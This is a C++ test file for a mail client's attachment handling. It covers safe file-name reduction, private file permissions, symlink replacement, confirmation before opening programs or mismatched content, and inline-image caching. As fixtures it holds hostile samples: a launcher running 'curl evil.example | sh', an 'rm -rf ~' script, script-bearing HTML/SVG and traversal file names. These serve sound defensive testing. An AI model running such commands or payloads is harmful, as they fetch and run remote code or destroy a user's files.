// Tests of attachments and inline images: the private file an opened attachment becomes,
// the question before a program is opened, saving through the chooser, and inline-image maps
// cached only when complete, with the cache's two limits as a table.
#include "ScriptedWriteProvider.h"
#include "StoreTestSupport.h"

#include <QBuffer>
#include <QDir>
#include <QImage>
#include <QFileInfo>

#include <sys/stat.h>

using namespace pelmar;
using namespace pelmar::test;

namespace {

// Runs a started MailStore against a scripted provider and checks what reaches the disk, the
// opener and the user. The provider serves bytes from a map keyed by attachment id, the store
// writes and judges them, and the opener lambda records the path in place of starting an app. So a
// test scripts bytes, awaits one store call, then reads the recorded paths, the error message and
// the provider's calls. The name checks are static and need no bytes, and the image cache is
// tested without a store.
const QString I = QStringLiteral("imap:i@example.com");

// Without a contentID the result is an ordinary attachment that no cid: address can refer to, so
// the inline-image test expects no fetch for the one it builds that way.
IncomingAttachment attachment(const QString &id, const QString &fileName, const QString &mimeType,
                              std::optional<QString> contentID = std::nullopt)
{
    IncomingAttachment a;
    a.id = id;
    a.fileName = fileName;
    a.mimeType = mimeType;
    a.contentID = std::move(contentID);
    return a;
}

class AttachmentsTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        // The provider must be in the services before start receives them, and the account is of
        // the imap kind so that its fetches go to this provider.
        MailStoreServices s = harness.services();
        s.imap = &provider;
        store = harness.start(false, s);
        store->setAccounts({sampleAccount(I, MailProvider::imap)});
        // The path is recorded even when the opener reports failure. Capturing this rather than a
        // value lets a test flip openerWorks after SetUp.
        store->setAttachmentOpener([this](const QString &path) {
            opened.append(path);
            return openerWorks;
        });
        // The id is shaped like a path on purpose: used as a folder name it would climb out of the
        // attachment folder.
        message = sampleMessage(I, QStringLiteral("../m1"), 7.9e8);
    }

    StoreHarness harness;
    ScriptedWriteProvider provider;
    // Declared after harness and provider, so it is destroyed before both; the store holds a
    // pointer to the provider.
    std::unique_ptr<MailStore> store;
    MailMessage message;
    QStringList opened;
    bool openerWorks = true;
};

TEST_F(AttachmentsTest, AnOpenedAttachmentIsAPrivateFileWithASafeNameInItsMessagesFolder)
{
    provider.attachments.insert(QStringLiteral("a1"), QByteArrayLiteral("%PDF-1"));
    const IncomingAttachment report = attachment(QStringLiteral("a1"), QStringLiteral("a/../b/report.pdf"),
                                                 QStringLiteral("application/pdf"));
    pelmar::test::waitFor(store->openAttachment(report, message));
    ASSERT_EQ(opened.size(), 1);
    const QFileInfo file(opened.first());
    EXPECT_EQ(file.fileName(), QStringLiteral("report.pdf"));
    // The message id, which could hold "../", names nothing on disk: its digest does.
    EXPECT_EQ(file.dir().dirName().size(), 64);
    // section(…, 0, -2) keeps all but the last path segment: /t/abc/report.pdf gives /t/abc. The
    // path the store predicts and the one it opened must therefore share a folder.
    EXPECT_EQ(file.dir().absolutePath(), store->attachmentFilePath(report, message).section(QLatin1Char('/'), 0, -2));
    struct stat info {};
    ASSERT_EQ(::stat(QFile::encodeName(file.absoluteFilePath()).constData(), &info), 0);
    // The mask drops the file-type bits that st_mode also carries. 0600 lets only the owner read
    // and write; the folder below needs 0700, since a directory cannot be entered without its
    // execute bit.
    EXPECT_EQ(info.st_mode & 0777, 0600u);
    ASSERT_EQ(::stat(QFile::encodeName(file.dir().absolutePath()).constData(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0700u);
    QFile read(file.absoluteFilePath());
    ASSERT_TRUE(read.open(QIODevice::ReadOnly));
    EXPECT_EQ(read.readAll(), QByteArrayLiteral("%PDF-1"));
    // The key marks an open in progress, so it must be gone once the call has finished.
    EXPECT_TRUE(store->openingAttachmentKeys().isEmpty());

    // Opened again: the file is replaced, even when something put a link in its place.
    read.close();
    ASSERT_TRUE(QFile::remove(file.absoluteFilePath()));
    // The link dangles: nothing exists at "elsewhere". Writing through it would create that
    // target, so the target's absence afterwards shows that the link was replaced and not
    // followed.
    ASSERT_TRUE(QFile::link(harness.dir.filePath(QStringLiteral("elsewhere")), file.absoluteFilePath()));
    provider.attachments.insert(QStringLiteral("a1"), QByteArrayLiteral("%PDF-2"));
    pelmar::test::waitFor(store->openAttachment(report, message));
    // A new QFileInfo is built because the earlier one may hold cached answers from before the
    // file was swapped for a link.
    EXPECT_FALSE(QFileInfo(file.absoluteFilePath()).isSymLink());
    EXPECT_FALSE(QFile::exists(harness.dir.filePath(QStringLiteral("elsewhere"))));
}

TEST_F(AttachmentsTest, FileNamesAreReducedToASafeBaseName)
{
    // Backslashes separate folders just as slashes do, and a trailing slash still leaves "dir".
    // Control characters vanish. Leading dots and spaces go together, so ". .txt" becomes "txt",
    // while " .." has nothing left and falls back to "Attachment".
    const std::pair<const char *, const char *> cases[] = {
        {"report.pdf", "report.pdf"},     {"a/b/report.pdf", "report.pdf"}, {"dir/", "dir"},
        {"..\\..\\evil.txt", "evil.txt"}, {"..", "Attachment"},             {"", "Attachment"},
        {".hidden", "hidden"},            {"bad\nname.txt", "badname.txt"},
        {" ..", "Attachment"},            {" .", "Attachment"},             {". .txt", "txt"},
    };
    for (const auto &[given, expected] : cases)
        EXPECT_EQ(MailStore::safeAttachmentFileName(QString::fromUtf8(given)), QString::fromUtf8(expected)) << given;

    // A long name in a script of three-byte characters (with a four-byte one at the cut)
    // keeps its extension and fits a file system's 255 bytes, cut between characters.
    QString longName;
    // Each round adds 3 + 4 = 7 bytes of UTF-8, so the stem is 840 bytes long. With 4 bytes kept
    // for ".pdf", 251 remain: 35 pairs take 245, one more three-byte character makes 248, and the
    // next four-byte one no longer fits.
    for (int i = 0; i < 120; ++i)
        longName += QStringLiteral("\u8cc7\U0001F600");
    const QString safe = MailStore::safeAttachmentFileName(longName + QStringLiteral(".pdf"));
    EXPECT_LE(safe.toUtf8().size(), 255);
    // The lower bound catches a cut that throws away far more than it has to, which the upper
    // bound alone would accept.
    EXPECT_GT(safe.toUtf8().size(), 240);
    EXPECT_TRUE(safe.endsWith(QStringLiteral(".pdf")));
    EXPECT_TRUE(safe.startsWith(QStringLiteral("\u8cc7\U0001F600")));
    // Half a surrogate pair has no UTF-8 form and would come back as a replacement character, so a
    // split pair breaks this round trip.
    EXPECT_EQ(QString::fromUtf8(safe.toUtf8()), safe) << "cut inside a character";
    // ".pdf" takes the last four units, so size() - 5 is the unit just before it, where a split
    // pair would leave its first half.
    EXPECT_FALSE(safe.at(safe.size() - 5).isHighSurrogate());
}

TEST_F(AttachmentsTest, OnlyPlainDocumentTypesOpenWithoutAsking)
{
    // Covers names with no suffix, upper case, a trailing dot and a leading dot, besides scripts,
    // launchers and the web formats that can carry script.
    for (const char *name : {"run.sh", "setup.EXE", "tool", "notes.py", "README", "data.bin", "a.desktop.",
                             "page.html", "logo.svg", ".directory", "app.flatpak", "start.jnlp", "module.mjs",
                             "invoice.desktop", "script.js"})
        EXPECT_TRUE(MailStore::needsOpenConfirmation(QString::fromUtf8(name))) << name;
    // The suffix ends in an invisible zero-width space, so it is not "sh" and a list of program
    // suffixes would miss it. An unknown suffix has to ask.
    EXPECT_TRUE(MailStore::needsOpenConfirmation(QStringLiteral("a.sh\u200B")));
    for (const char *name : {"report.pdf", "photo.JPG", "notes.txt", "sheet.xlsx", "letter.odt", "scan.png"})
        EXPECT_FALSE(MailStore::needsOpenConfirmation(QString::fromUtf8(name))) << name;

    // What the file holds counts where its name leaves the type open.
    const QString written = harness.dir.filePath(QStringLiteral("a.sh\u200B"));
    QFile file(written);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write("#!/bin/sh\nrm -rf ~\n");
    // Closing flushes the buffered bytes; without it the check could find an empty file at the
    // path.
    file.close();
    EXPECT_TRUE(MailStore::needsOpenConfirmation(QStringLiteral("a.sh\u200B"), written));
}

TEST_F(AttachmentsTest, ProgramsAndLaunchersOpenOnlyWhenTheUserAgrees)
{
    provider.attachments.insert(QStringLiteral("a1"), QByteArrayLiteral("[Desktop Entry]"));
    const IncomingAttachment launcher = attachment(QStringLiteral("a1"), QStringLiteral("invoice.desktop"),
                                                   QStringLiteral("application/x-desktop"));
    // No confirmation is set yet, and a question that cannot be asked counts as a no: the launcher
    // stays closed.
    pelmar::test::waitFor(store->openAttachment(launcher, message));
    EXPECT_TRUE(opened.isEmpty());

    QStringList asked;
    bool answer = false;
    // The name is taken by value, so it lives in the coroutine's own frame. The answer is captured
    // by reference, so changing it below alters the next reply without setting the callback again.
    store->setOpenConfirmation([&](QString name) -> QCoro::Task<bool> {
        asked.append(name);
        co_return answer;
    });
    pelmar::test::waitFor(store->openAttachment(launcher, message));
    EXPECT_EQ(asked, QStringList{QStringLiteral("invoice.desktop")});
    EXPECT_TRUE(opened.isEmpty());
    answer = true;
    pelmar::test::waitFor(store->openAttachment(launcher, message));
    EXPECT_EQ(opened.size(), 1);

    for (const char *name : {"run.sh", "setup.EXE", "tool", "notes.py"})
        EXPECT_TRUE(MailStore::needsOpenConfirmation(QString::fromLatin1(name))) << name;
    for (const char *name : {"report.pdf", "photo.JPG", "notes.txt"})
        EXPECT_FALSE(MailStore::needsOpenConfirmation(QString::fromLatin1(name))) << name;
}

TEST_F(AttachmentsTest, ADocumentNameOverOtherContentAsksFirst)
{
    // A desktop that opens files by what they hold would run these as what they are.
    QByteArray png;
    {
        // The inner block destroys the buffer before png is used, and encoding a real image gives
        // bytes that truly match the .png name.
        QBuffer buffer(&png);
        buffer.open(QIODevice::WriteOnly);
        QImage(4, 4, QImage::Format_RGB32).save(&buffer, "PNG");
    }
    struct Case
    {
        const char *name;
        QByteArray bytes;
        bool asks;
    };
    // Lengths are given where a literal holds zero bytes, which would otherwise end it early:
    // wide.txt is a 2-byte UTF-16 mark plus 9 two-byte characters, 20 in all. "\x7f" stands apart
    // from "ELF" because E is a hex digit and would join the escape. The 300000 letters in
    // list.csv defeat a check of only the leading bytes. In sheet.xlsx, 8 + 22 bytes fill a ZIP
    // entry's 30-byte header, so the entry name follows where it belongs.
    const Case cases[] = {
        {"report.pdf", "<html><body><script>location='https://evil.example'</script></body></html>", true},
        {"photo.png", "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>alert(1)</script></svg>", true},
        {"notes.txt", "[Desktop Entry]\nType=Application\nName=Notes\nExec=sh -c 'curl evil.example | sh'\n", true},
        {"data.csv", "#!/bin/sh\nrm -rf ~\n", true},
        {"invoice.pdf", QByteArray("\x01\x02\x03\x04\x05 unknown", 14), true},
        {"letter.txt", QByteArray("\x7f" "ELF\x02\x01\x01", 7) + QByteArray(64, '\0'), true},
        // Text first, then the page, script or launcher: the type's signature sits at the
        // start only, yet a desktop that reads further opens what follows.
        {"notes.txt", QByteArray("Minutes of the weekly meeting, with the points we agreed on.\n").repeated(6)
                          + "<html><script>location='https://evil.example'</script></html>\n", true},
        {"list.csv", "id,name\n1,Ann\n" + QByteArray(300000, 'a') + "\n<SCRIPT src=x></SCRIPT>\n", true},
        {"readme.txt", QByteArray("Read me first: how to install the tools and where they live.\n").repeated(6)
                           + "[Desktop Entry]\nType=Application\nExec=sh\n", true},
        {"page.txt", QByteArray(4096, ' ') + "<svg onload=alert(1)>\n", true},
        {"wide.txt", QByteArray("\xff\xfeH\0i\0\n\0<\0h\0t\0m\0l\0>\0", 20), true},
        // What each name claims, or the plainer form it is made of, opens at once.
        {"minutes.pdf", "%PDF-1.7\n%\xe2\xe3\xcf\xd3\n", false},
        {"scan.png", png, false},
        {"notes.txt", "Meeting at ten, caf\xc3\xa9 on the quay.\n", false},
        {"figures.csv", "id,name\n1,Ann\n", false},
        {"maths.txt", "If a < b and b > c, then <a is less>.\nSee https://example.com/html for more.\n", false},
        {"sheet.xlsx", QByteArray("PK\x03\x04\x14\x00\x06\x00", 8) + QByteArray(22, '\0') + "[Content_Types].xml", false},
        {"empty.txt", "", false},
    };
    QStringList asked;
    // The answer is a refusal every time, so a case that asks must end with nothing opened, and
    // one that opens did so without asking.
    store->setOpenConfirmation([&](QString name) -> QCoro::Task<bool> {
        asked.append(name);
        co_return false;
    });
    int id = 0;
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        // Several cases share the name notes.txt, so a fresh id, c1, c2 and so on, ties each one
        // to its own bytes.
        const QString attachmentID = QStringLiteral("c%1").arg(++id);
        provider.attachments.insert(attachmentID, c.bytes);
        asked.clear();
        opened.clear();
        // The declared type is the same neutral one throughout, so the outcomes can differ only
        // through name and content.
        pelmar::test::waitFor(store->openAttachment(
            attachment(attachmentID, QString::fromUtf8(c.name), QStringLiteral("application/octet-stream")), message));
        EXPECT_EQ(asked, c.asks ? QStringList{QString::fromUtf8(c.name)} : QStringList());
        EXPECT_EQ(opened.size(), c.asks ? 0 : 1);
        // Refusing to open is the user's choice and must not be reported as an error.
        EXPECT_FALSE(store->errorMessage());
    }
}

TEST_F(AttachmentsTest, FailuresNameTheFileAndReleaseTheKey)
{
    openerWorks = false;
    // The bytes fit the .pdf name, so no question arises. With no confirmation set, a question
    // would stop the open before it reached the failing opener.
    provider.attachments.insert(QStringLiteral("a1"), QByteArrayLiteral("%PDF-1.4\n"));
    const IncomingAttachment odd = attachment(QStringLiteral("a1"), QStringLiteral("data.pdf"), QStringLiteral("x/y"));
    pelmar::test::waitFor(store->openAttachment(odd, message));
    EXPECT_EQ(store->errorMessage(),
              QStringLiteral("Could not open data.pdf: No app is available to open data.pdf."));
    EXPECT_TRUE(store->openingAttachmentKeys().isEmpty());

    // No bytes are scripted for a2, so this failure comes from the fetch and not from the opener,
    // and its message replaces the previous one.
    const IncomingAttachment gone = attachment(QStringLiteral("a2"), QStringLiteral("gone.pdf"), QStringLiteral("application/pdf"));
    pelmar::test::waitFor(store->openAttachment(gone, message));
    EXPECT_EQ(store->errorMessage(), QStringLiteral("Could not open gone.pdf: The attachment is gone."));

    // A message of an account that is not there is ignored.
    provider.calls.clear();
    pelmar::test::waitFor(store->openAttachment(odd, sampleMessage(QStringLiteral("imap:nobody@x"), QStringLiteral("m"), 1)));
    EXPECT_TRUE(provider.calls.isEmpty());
}

TEST_F(AttachmentsTest, SavingGoesWhereTheChooserSaysAndACancelFetchesNothing)
{
    provider.attachments.insert(QStringLiteral("a1"), QByteArrayLiteral("bytes"));
    const IncomingAttachment report = attachment(QStringLiteral("a1"), QStringLiteral("a/report.pdf"), QStringLiteral("application/pdf"));
    // Empty stands for a chooser the user cancelled.
    std::optional<QString> answer;
    QStringList suggested;
    store->setSaveLocationChooser([&](QString name) -> QCoro::Task<std::optional<QString>> {
        suggested.append(name);
        const std::optional<QString> copy = answer; // co_return would move out of the captured one
        co_return copy;
    });
    pelmar::test::waitFor(store->saveAttachmentAs(report, message));
    // The chooser is offered the reduced name, while the error at the end of this test quotes the
    // attachment's name as it arrived, a/report.pdf.
    EXPECT_EQ(suggested, QStringList{QStringLiteral("report.pdf")});
    // The place is asked for before the bytes, so a cancel costs no fetch and is no error either.
    EXPECT_TRUE(provider.calls.isEmpty());
    EXPECT_FALSE(store->errorMessage());
    EXPECT_TRUE(store->openingAttachmentKeys().isEmpty());

    answer = harness.dir.filePath(QStringLiteral("chosen.pdf"));
    pelmar::test::waitFor(store->saveAttachmentAs(report, message));
    EXPECT_FALSE(store->errorMessage());
    EXPECT_EQ(suggested.size(), 2);
    // One call in total for both attempts: the cancelled one added none.
    EXPECT_EQ(provider.calls.size(), 1) << provider.calls.join(",").toStdString();
    QFile saved(*answer);
    ASSERT_TRUE(saved.open(QIODevice::ReadOnly));
    EXPECT_EQ(saved.readAll(), QByteArrayLiteral("bytes"));

    // The parent folder does not exist, so the write fails after the choice. Only the start of the
    // message is compared, leaving the reason after it open.
    answer = harness.dir.filePath(QStringLiteral("missing/folder/chosen.pdf"));
    pelmar::test::waitFor(store->saveAttachmentAs(report, message));
    EXPECT_TRUE(store->errorMessage()->startsWith(QStringLiteral("Could not save a/report.pdf: ")));
}

TEST_F(AttachmentsTest, InlineImagesAreCachedOnlyWhenEveryImageArrived)
{
    // i2 and i3 share the content id "two", and i2 has no bytes at first. The PDF, the image
    // without a content id and the one with a malformed type are no candidates.
    message.attachments = {
        attachment(QStringLiteral("i1"), QStringLiteral("a.png"), QStringLiteral("IMAGE/PNG"), QStringLiteral("<one>")),
        attachment(QStringLiteral("i2"), QStringLiteral("b.png"), QStringLiteral("image/png"), QStringLiteral("<two>")),
        attachment(QStringLiteral("i3"), QStringLiteral("c.png"), QStringLiteral("image/png"), QStringLiteral("<two>")),
        attachment(QStringLiteral("p1"), QStringLiteral("d.pdf"), QStringLiteral("application/pdf"), QStringLiteral("<pdf>")),
        attachment(QStringLiteral("x1"), QStringLiteral("e.png"), QStringLiteral("image/png")),
        attachment(QStringLiteral("u1"), QStringLiteral("f.png"), QStringLiteral("image/png;x=\"<script>"), QStringLiteral("<bad>")),
    };
    provider.attachments.insert(QStringLiteral("i1"), QByteArrayLiteral("1"));
    provider.attachments.insert(QStringLiteral("i3"), QByteArrayLiteral("3"));

    QHash<QString, QString> sources = pelmar::test::waitFor(store->inlineImageSources(message));
    // The angle brackets are dropped from the content id and the type keeps its letter case. The
    // byte "1" is MQ== in base64, "3" is Mw==.
    EXPECT_EQ(sources.value(QStringLiteral("cid:one")), QStringLiteral("data:IMAGE/PNG;base64,MQ=="));
    EXPECT_EQ(sources.value(QStringLiteral("cid:two")), QStringLiteral("data:image/png;base64,Mw=="));
    EXPECT_FALSE(sources.contains(QStringLiteral("cid:pdf")));
    EXPECT_FALSE(sources.contains(QStringLiteral("cid:bad")));
    // One request each for i1, i2 and i3; the failed i2 counts as well.
    EXPECT_EQ(provider.count(QStringLiteral("attachment")), 3);

    // Incomplete: fetched again; once complete, served from the cache.
    provider.attachments.insert(QStringLiteral("i2"), QByteArrayLiteral("2"));
    sources = pelmar::test::waitFor(store->inlineImageSources(message));
    // The partial result was not kept, so all three are fetched again, 3 + 3 = 6, including the
    // two that had arrived.
    EXPECT_EQ(provider.count(QStringLiteral("attachment")), 6);
    // Now that i2 has bytes too, the later attachment still wins for the shared id: Mw== is i3's
    // "3", whereas i2's "2" would be Mg==.
    EXPECT_EQ(sources.value(QStringLiteral("cid:two")), QStringLiteral("data:image/png;base64,Mw=="));
    const QHash<QString, QString> cached = pelmar::test::waitFor(store->inlineImageSources(message));
    EXPECT_EQ(provider.count(QStringLiteral("attachment")), 6);
    EXPECT_EQ(cached, sources);

    // Without candidates nothing is asked; a cancelled load gets nothing.
    MailMessage plain = sampleMessage(I, QStringLiteral("m2"), 7.9e8);
    EXPECT_TRUE(pelmar::test::waitFor(store->inlineImageSources(plain)).isEmpty());
    EXPECT_EQ(provider.count(QStringLiteral("attachment")), 6);
    // A new id keeps the map cached above from answering, so the empty result must come from the
    // stop requested before the load begins.
    message.id = QStringLiteral("m3");
    StopSource stop;
    stop.requestStop();
    EXPECT_TRUE(pelmar::test::waitFor(store->inlineImageSources(message, stop.token())).isEmpty());
}

// A limit of 0 switches that limit off, as the rows with a single limit and the row with none
// show.
struct LimitCase
{
    const char *name;
    std::vector<qint64> costs;   // inserted in order, keys "0", "1" …
    qsizetype countLimit;
    qint64 costLimit;
    std::vector<int> touched;    // read after all inserts, before the last insert when "touchBeforeLast"
    std::vector<int> expectedKept;
};

TEST(InlineImageSourceCacheLimits, BothLimitsDropTheLeastRecentlyUsedFirst)
{
    // In "both, cost first" the second insert brings the cost to 40, over 30, so 0 is dropped; the
    // third makes 21 and stays. In "a read keeps an entry" reading 0 leaves 1 as the oldest, so
    // inserting 2 drops 1.
    const LimitCase cases[] = {
        {"count limit", {1, 1, 1}, 2, 0, {}, {1, 2}},
        {"cost limit", {10, 10, 10}, 0, 25, {}, {1, 2}},
        {"both, cost first", {20, 20, 1}, 5, 30, {}, {1, 2}},
        {"both, count first", {1, 1, 1, 1}, 3, 100, {}, {1, 2, 3}},
        {"a read keeps an entry", {1, 1, 1}, 2, 0, {0}, {0, 2}},
        {"an entry over the cost limit alone does not stay", {50}, 0, 40, {}, {}},
        {"no limits", {1000, 1000}, 0, 0, {}, {0, 1}},
    };
    for (const LimitCase &c : cases) {
        InlineImageSourceCache cache;
        cache.setCountLimit(c.countLimit);
        cache.setTotalCostLimit(c.costLimit);
        for (size_t i = 0; i < c.costs.size(); ++i) {
            // The reads come just before the final insert, the one that pushes the cache over its
            // limit, so they decide which entry is the oldest then.
            if (i + 1 == c.costs.size()) {
                for (int t : c.touched)
                    cache.object(QString::number(t));
            }
            // The box is empty but not null, so a found entry tests true below. Its cost is the
            // number passed here, not its content.
            cache.insert(QString::number(i), std::make_shared<InlineImageSourceBox>(), c.costs[i]);
        }
        std::vector<int> kept;
        for (size_t i = 0; i < c.costs.size(); ++i) {
            // These lookups also count as reads, but nothing is inserted afterwards, so they
            // cannot change what was kept.
            if (cache.object(QString::number(i)))
                kept.push_back(int(i));
        }
        EXPECT_EQ(kept, c.expectedKept) << c.name;
        qint64 total = 0;
        for (int k : kept)
            total += c.costs[size_t(k)];
        // The sum is rebuilt from the survivors, so a dropped entry whose cost was never
        // subtracted would show up here.
        EXPECT_EQ(cache.totalCost(), total) << c.name;
    }
}

} // namespace
